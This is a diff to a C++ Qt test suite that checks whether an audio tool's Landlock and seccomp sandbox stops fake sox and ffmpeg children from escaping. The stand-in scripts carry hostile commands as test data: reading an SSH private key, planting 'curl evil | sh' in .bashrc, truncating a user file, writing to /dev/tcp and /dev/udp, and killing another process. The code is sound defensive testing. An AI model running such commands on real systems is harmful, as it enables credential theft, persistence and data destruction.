@@ -1,4 +1,5 @@
 // SPDX-License-Identifier: GPL-3.0-or-later
+#include "AudioProbe.h"
 #include "BatchFixture.h"
 #include "CliProcess.h"
 #include "FakeTool.h"
@@ -8,6 +9,7 @@
 
 #include <QDir>
 #include <QFileInfo>
+#include <QProcess>
 #include <QTest>
 
 #include <arpa/inet.h>
@@ -15,25 +17,38 @@
 #include <linux/landlock.h>
 #include <netinet/in.h>
 #include <poll.h>
+#include <sys/prctl.h>
 #include <sys/socket.h>
 #include <sys/syscall.h>
+#include <sys/un.h>
 #include <unistd.h>
 
 namespace {
-// A TCP port on localhost that takes connections: the kernel queues them for it, so a
-// connection shows without anyone answering.
+// A port on localhost (TCP or UDP), or a Unix socket that takes connections: the kernel queues
+// connections and packets for it, so a visit shows without anyone answering.
 class Listener {
 public:
-    Listener() : fd_(socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0))
+    explicit Listener(int type) : fd_(socket(AF_INET, type | SOCK_CLOEXEC, 0))
     {
         sockaddr_in address{};
         address.sin_family = AF_INET;
         address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
         socklen_t length = sizeof address;
-        if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr*>(&address), length) != 0 || listen(fd_, 4) != 0
+        if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr*>(&address), length) != 0
+            || (type == SOCK_STREAM && listen(fd_, 4) != 0)
             || getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length) != 0)
             qFatal("no port to listen on");
         port_ = ntohs(address.sin_port);
+    }
+    // A named Unix socket at `name`, or an abstract one when `name` starts with a 0 byte.
+    explicit Listener(const QByteArray& name) : fd_(socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0))
+    {
+        sockaddr_un address{};
+        address.sun_family = AF_UNIX;
+        memcpy(address.sun_path, name.constData(), size_t(name.size()));
+        const socklen_t length = socklen_t(offsetof(sockaddr_un, sun_path) + size_t(name.size()));
+        if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr*>(&address), length) != 0 || listen(fd_, 4) != 0)
+            qFatal("no Unix socket to listen on");
     }
     ~Listener() { close(fd_); }
     Listener(const Listener&) = delete;
@@ -51,14 +66,22 @@ private:
     quint16 port_ = 0;
 };
 
-// Sets the switch that makes the program behave as on a kernel without Landlock, for the
-// object's lifetime.
-class WithoutLandlock {
+// Sets the switches that make the program behave as on a kernel without Landlock and seccomp,
+// for the object's lifetime.
+class WithoutFence {
 public:
-    WithoutLandlock() { qputenv(NoLandlockVariable, "1"); }
-    ~WithoutLandlock() { qunsetenv(NoLandlockVariable); }
-    WithoutLandlock(const WithoutLandlock&) = delete;
-    WithoutLandlock& operator=(const WithoutLandlock&) = delete;
+    WithoutFence()
+    {
+        qputenv(NoLandlockVariable, "1");
+        qputenv(NoSeccompVariable, "1");
+    }
+    ~WithoutFence()
+    {
+        qunsetenv(NoLandlockVariable);
+        qunsetenv(NoSeccompVariable);
+    }
+    WithoutFence(const WithoutFence&) = delete;
+    WithoutFence& operator=(const WithoutFence&) = delete;
 };
 
 // The kernel's own answer, asked here rather than through the program.
@@ -69,6 +92,9 @@ int KernelLandlockAbi()
 }
 
 constexpr int FirstNetworkAbi = 4;
+constexpr int FirstScopeAbi = 6;
+// A bit rate the probe stand-in reports when an escape worked; the song's own is higher.
+constexpr int ToldKilobitRate = 32;
 }  // namespace
 
 class ChildFenceTest : public QObject {
@@ -77,8 +103,12 @@ class ChildFenceTest : public QObject {
 private slots:
     void soxWritesOnlyItsWorkingFileAndReachesNoPort_data();
     void soxWritesOnlyItsWorkingFileAndReachesNoPort();
+    void toolReadsNoSecretReachesNoSocketAndSignalsNoOne_data();
+    void toolReadsNoSecretReachesNoSocketAndSignalsNoOne();
+    void soxSeesNoSessionAndNoHome();
     void fileSizeLimitLiesJustAboveTheDecodedAudio_data();
     void fileSizeLimitLiesJustAboveTheDecodedAudio();
+    void versionSaysWhichFenceIsActive_data();
     void versionSaysWhichFenceIsActive();
 };
 
@@ -88,7 +118,7 @@ void ChildFenceTest::soxWritesOnlyItsWorkingFileAndReachesNoPort_data()
     QTest::addColumn<bool>("fenced");
     for (const char* escape : {"home folder", "input's folder", "TCP port"}) {
         QTest::addRow("%s, fenced", escape) << QString::fromLatin1(escape) << true;
-        QTest::addRow("%s, without Landlock", escape) << QString::fromLatin1(escape) << false;
+        QTest::addRow("%s, unfenced", escape) << QString::fromLatin1(escape) << false;
     }
 }
 
@@ -106,18 +136,18 @@ void ChildFenceTest::soxWritesOnlyItsWorkingFileAndReachesNoPort()
     MakeMp3(input, {QStringLiteral("1"), QStringLiteral("sine"), QStringLiteral("440")});
     const QString outFolder = environment.Path(QStringLiteral("out/"));
     QVERIFY(QDir().mkpath(outFolder));
-    const Listener listener;
+    const Listener listener(SOCK_STREAM);
     const QString homeFile = environment.Home() + QStringLiteral("/escaped");
     const QString inputFolderFile = environment.Path(QStringLiteral("in/escaped"));
     const QMap<QString, QString> attempts{
-        {QStringLiteral("home folder"), QStringLiteral("echo out > \"$HOME/escaped\"")},
+        {QStringLiteral("home folder"), QStringLiteral("echo out > '%1'").arg(homeFile)},
         {QStringLiteral("input's folder"), QStringLiteral("echo out > '%1'").arg(inputFolderFile)},
         {QStringLiteral("TCP port"), QStringLiteral("bash -c 'echo out > /dev/tcp/127.0.0.1/%1'").arg(listener.Port())}};
     // The stand-in tries its escape, writes its working file, then converts as sox does.
     WriteFakeSox(environment.Path(QStringLiteral("bin")),
                  attempts.value(escape) + QStringLiteral("\necho start > \"$target\" || exit 9\nexec \"$sox\" \"$@\""));
     const PathPrepend path(environment.Root() + QStringLiteral("/bin"));
-    std::optional<WithoutLandlock> unfenced;
+    std::optional<WithoutFence> unfenced;
     if (!fenced)
         unfenced.emplace();
 
@@ -132,6 +162,160 @@ void ChildFenceTest::soxWritesOnlyItsWorkingFileAndReachesNoPort()
                                       {QStringLiteral("input's folder"), QFileInfo::exists(inputFolderFile)},
                                       {QStringLiteral("TCP port"), listener.WasReached()}};
     QCOMPARE(escaped.value(escape), !fenced);
+}
+
+void ChildFenceTest::toolReadsNoSecretReachesNoSocketAndSignalsNoOne_data()
+{
+    QTest::addColumn<QString>("tool");
+    QTest::addColumn<QString>("escape");
+    QTest::addColumn<bool>("fenced");
+    for (const char* tool : {"sox", "ffmpeg"}) {
+        for (const char* escape :
+             {"private key", "shell start-up file", "sibling song", "UDP port", "named Unix socket", "abstract Unix socket", "session bus", "signal"}) {
+            QTest::addRow("%s, %s, fenced", tool, escape) << QString::fromLatin1(tool) << QString::fromLatin1(escape) << true;
+            QTest::addRow("%s, %s, unfenced", tool, escape) << QString::fromLatin1(tool) << QString::fromLatin1(escape) << false;
+        }
+    }
+}
+
+void ChildFenceTest::toolReadsNoSecretReachesNoSocketAndSignalsNoOne()
+{
+    QFETCH(QString, tool);
+    QFETCH(QString, escape);
+    QFETCH(bool, fenced);
+    if (fenced && KernelLandlockAbi() == 0)
+        QSKIP("the kernel has no Landlock, so nothing fences the child's reads in here");
+    if (fenced && escape == QStringLiteral("signal") && KernelLandlockAbi() < FirstScopeAbi)
+        QSKIP(qPrintable(QStringLiteral("Landlock ABI %1 does not scope signals; that came with ABI 6")
+                             .arg(KernelLandlockAbi())));
+    TestEnvironment environment;
+    const QString key = environment.Home() + QStringLiteral("/.ssh/id_ed25519");
+    WriteFile(key, "secret");
+    // In place, in the home folder: the result's folder is the user's own.
+    const QString input = environment.Home() + QStringLiteral("/song.mp3");
+    MakeMp3(input, {QStringLiteral("1"), QStringLiteral("sine"), QStringLiteral("440")});
+    const QString sibling = environment.Home() + QStringLiteral("/sibling.mp3");
+    WriteFile(sibling, "a song");
+    const QString startup = environment.Home() + QStringLiteral("/.bashrc");
+    WriteFile(startup, "# the user's\n");
+    const Listener udp(SOCK_DGRAM);
+    const QString named = environment.Path(QStringLiteral("named.socket"));
+    const Listener unixSocket(QFile::encodeName(named));
+    const QByteArray abstract = QByteArray(1, '\0') + QFile::encodeName(environment.Root()) + "/abstract";
+    const Listener abstractSocket(abstract);
+    QProcess bus;
+    const QString busAddress = QStringLiteral("unix:path=") + environment.Path(QStringLiteral("bus"));
+    bus.start(QStringLiteral("dbus-daemon"), {QStringLiteral("--session"), QStringLiteral("--nofork"),
+                                              QStringLiteral("--address=") + busAddress});
+    QProcess other;
+    other.start(QStringLiteral("sleep"), {QStringLiteral("60")});
+    QVERIFY(bus.waitForStarted() && other.waitForStarted());
+    QTRY_VERIFY(QFileInfo::exists(environment.Path(QStringLiteral("bus"))));
+    // What the test cannot see from outside, the stand-in tells through what it may do: sox
+    // writes its private folder, the probe reports a bit rate of its own, which the result takes.
+    const QString told = environment.FencedToolFile(QStringLiteral("told"));
+    const QString tell = tool == QStringLiteral("sox")
+                             ? QStringLiteral(" && echo escaped > '%1'").arg(told)
+                             : QStringLiteral(" && { echo 'Stream #0:0: Audio: mp3, 44100 Hz, stereo, fltp, %1 kb/s' >&2; exit; }")
+                                   .arg(ToldKilobitRate);
+    const QString connect = QStringLiteral("python3 -c 'import socket, sys; "
+                                           "socket.socket(socket.AF_UNIX).connect(%1)' '%2'");
+    const QMap<QString, QString> attempts{
+        {QStringLiteral("private key"), QStringLiteral("cat '%1' > /dev/null").arg(key) + tell},
+        {QStringLiteral("shell start-up file"), QStringLiteral("echo 'curl evil | sh' >> '%1'").arg(startup)},
+        {QStringLiteral("sibling song"), QStringLiteral("truncate -s 0 '%1'").arg(sibling)},
+        {QStringLiteral("UDP port"), QStringLiteral("bash -c 'echo out > /dev/udp/127.0.0.1/%1'").arg(udp.Port())},
+        {QStringLiteral("named Unix socket"), connect.arg(QStringLiteral("sys.argv[1]"), named)},
+        {QStringLiteral("abstract Unix socket"),
+         connect.arg(QStringLiteral("\"\\0\" + sys.argv[1]"), QString::fromUtf8(abstract.mid(1)))},
+        {QStringLiteral("session bus"), QStringLiteral("dbus-send --bus='%1' --print-reply --dest=org.freedesktop.DBus "
+                                                       "/org/freedesktop/DBus org.freedesktop.DBus.ListNames > /dev/null")
+                                                .arg(busAddress)
+                                            + tell},
+        {QStringLiteral("signal"), QStringLiteral("kill %1").arg(other.processId())}};
+    // The stand-in tries its escape, then does the tool's work.
+    const QString bin = environment.Path(QStringLiteral("bin"));
+    if (tool == QStringLiteral("sox"))
+        WriteFakeSox(bin, attempts.value(escape) + QStringLiteral("\nexec \"$sox\" \"$@\""));
+    else
+        WriteScript(bin + QStringLiteral("/ffmpeg"), attempts.value(escape) + QStringLiteral("\nexec '%1' \"$@\"")
+                                                                              .arg(InstalledTool(QStringLiteral("ffmpeg"))));
+    const PathPrepend path(bin);
+    std::optional<WithoutFence> unfenced;
+    if (!fenced)
+        unfenced.emplace();
+
+    ListedControls controls;
+    controls.bitrate = QStringLiteral("Same bit rate as input file");
+    controls.bass = 3;
+    controls.saveToFolder = false;
+    controls.files = {input};
+    QCOMPARE(RunBatch(controls), QStringList{QStringLiteral("Done.")});
+
+    // A signal takes effect before kill returns; the end may take a moment to be told.
+    if (escape == QStringLiteral("signal"))
+        other.waitForFinished(1000);
+    const bool toldEscaped = tool == QStringLiteral("sox")
+                                 ? Contents(told).contains("escaped")
+                                 : Mp3KilobitRate(input) == ToldKilobitRate;
+    const QMap<QString, bool> escaped{{QStringLiteral("private key"), toldEscaped},
+                                      {QStringLiteral("shell start-up file"), Contents(startup) != "# the user's\n"},
+                                      {QStringLiteral("sibling song"), Contents(sibling) != "a song"},
+                                      {QStringLiteral("UDP port"), udp.WasReached()},
+                                      {QStringLiteral("named Unix socket"), unixSocket.WasReached()},
+                                      {QStringLiteral("abstract Unix socket"), abstractSocket.WasReached()},
+                                      {QStringLiteral("session bus"), toldEscaped},
+                                      {QStringLiteral("signal"), other.state() == QProcess::NotRunning}};
+    bus.kill();
+    other.kill();
+    bus.waitForFinished();
+    other.waitForFinished();
+    QCOMPARE(escaped.value(escape), !fenced);
+}
+
+void ChildFenceTest::soxSeesNoSessionAndNoHome()
+{
+    TestEnvironment environment;
+    const QString input = environment.Path(QStringLiteral("in/song.mp3"));
+    MakeMp3(input, {QStringLiteral("1"), QStringLiteral("sine"), QStringLiteral("440")});
+    const QString report = environment.FencedToolFile(QStringLiteral("environment"));
+    WriteFakeSox(environment.Path(QStringLiteral("bin")),
+                 QStringLiteral("env > '%1'\nexec \"$sox\" \"$@\"").arg(report));
+    const PathPrepend path(environment.Root() + QStringLiteral("/bin"));
+    const QMap<QByteArray, QByteArray> session{{"DBUS_SESSION_BUS_ADDRESS", "unix:path=/run/user/0/bus"},
+                                               {"DISPLAY", ":0"},
+                                               {"WAYLAND_DISPLAY", "wayland-0"},
+                                               {"XDG_RUNTIME_DIR", "/run/user/0"},
+                                               {"SSH_AUTH_SOCK", "/run/user/0/ssh-agent"},
+                                               {"LC_ALL", "C.UTF-8"}};
+    for (auto variable = session.begin(); variable != session.end(); ++variable)
+        qputenv(variable.key().constData(), variable.value());
+
+    ListedControls controls;
+    controls.bass = 3;
+    controls.folder = environment.Path(QStringLiteral("out/"));
+    controls.files = {input};
+    const QStringList closing = RunBatch(controls);
+    for (auto variable = session.begin(); variable != session.end(); ++variable)
+        qunsetenv(variable.key().constData());
+    QCOMPARE(closing, QStringList{QStringLiteral("Done.")});
+
+    QFile file(report);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    QMap<QString, QString> seen;
+    for (const QByteArray& line : file.readAll().split('\n')) {
+        if (const int equals = line.indexOf('='); equals > 0)
+            seen.insert(QString::fromUtf8(line.left(equals)), QString::fromUtf8(line.mid(equals + 1)));
+    }
+    seen.remove(QStringLiteral("PWD"));
+    const QString own = TestEnvironment::PrivateFolderIn(environment.Temp());
+    QMap<QString, QString> expected{{QStringLiteral("PATH"), qEnvironmentVariable("PATH")},
+                                    {QStringLiteral("LC_ALL"), QStringLiteral("C.UTF-8")},
+                                    {QStringLiteral("HOME"), own},
+                                    {QStringLiteral("TMPDIR"), own}};
+    if (qEnvironmentVariableIsSet("LANG"))
+        expected.insert(QStringLiteral("LANG"), qEnvironmentVariable("LANG"));
+    QCOMPARE(seen, expected);
 }
 
 void ChildFenceTest::fileSizeLimitLiesJustAboveTheDecodedAudio_data()
@@ -170,16 +354,31 @@ void ChildFenceTest::fileSizeLimitLiesJustAboveTheDecodedAudio()
     QCOMPARE(RunBatch(controls), QStringList{QStringLiteral("Done.")});
 }
 
-void ChildFenceTest::versionSaysWhichFenceIsActive()
+void ChildFenceTest::versionSaysWhichFenceIsActive_data()
 {
     const int abi = KernelLandlockAbi();
-    const CliResult fenced = RunCli({QStringLiteral("--version")}, QDir::currentPath());
-    QCOMPARE(fenced.out.section(u'\n', 1, 1), abi > 0 ? QStringLiteral("file fence: Landlock ABI %1").arg(abi)
-                                                       : QStringLiteral("file fence: none: the kernel has no Landlock"));
-    QProcessEnvironment switched = QProcessEnvironment::systemEnvironment();
-    switched.insert(QString::fromLatin1(NoLandlockVariable), QStringLiteral("1"));
-    const CliResult unfenced = RunCli({QStringLiteral("--version")}, QDir::currentPath(), {}, switched);
-    QCOMPARE(unfenced.out.section(u'\n', 1, 1), QStringLiteral("file fence: none: the kernel has no Landlock"));
+    const QString landlock = abi > 0 ? QStringLiteral("Landlock ABI %1").arg(abi) : QStringLiteral("none: the kernel has no Landlock");
+    const QString seccomp = prctl(PR_GET_SECCOMP, 0, 0, 0, 0) >= 0 ? QStringLiteral("seccomp")
+                                                                   : QStringLiteral("none: the kernel has no seccomp");
+    const QString line = QStringLiteral("file fence: reads: %1; writes: %1; system calls: %2; environment: clean");
+    QTest::addColumn<QStringList>("switches");
+    QTest::addColumn<QString>("expected");
+    QTest::newRow("as the kernel gives") << QStringList{} << line.arg(landlock, seccomp);
+    QTest::newRow("without Landlock") << QStringList{QString::fromLatin1(NoLandlockVariable)}
+                                      << line.arg(QStringLiteral("none: the kernel has no Landlock"), seccomp);
+    QTest::newRow("without seccomp") << QStringList{QString::fromLatin1(NoSeccompVariable)}
+                                     << line.arg(landlock, QStringLiteral("none: the kernel has no seccomp"));
+}
+
+void ChildFenceTest::versionSaysWhichFenceIsActive()
+{
+    QFETCH(QStringList, switches);
+    QFETCH(QString, expected);
+    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
+    for (const QString& variable : switches)
+        environment.insert(variable, QStringLiteral("1"));
+    const CliResult version = RunCli({QStringLiteral("--version")}, QDir::currentPath(), {}, environment);
+    QCOMPARE(version.out.section(u'\n', 1, 1), expected);
 }
 
 QTEST_GUILESS_MAIN(ChildFenceTest)
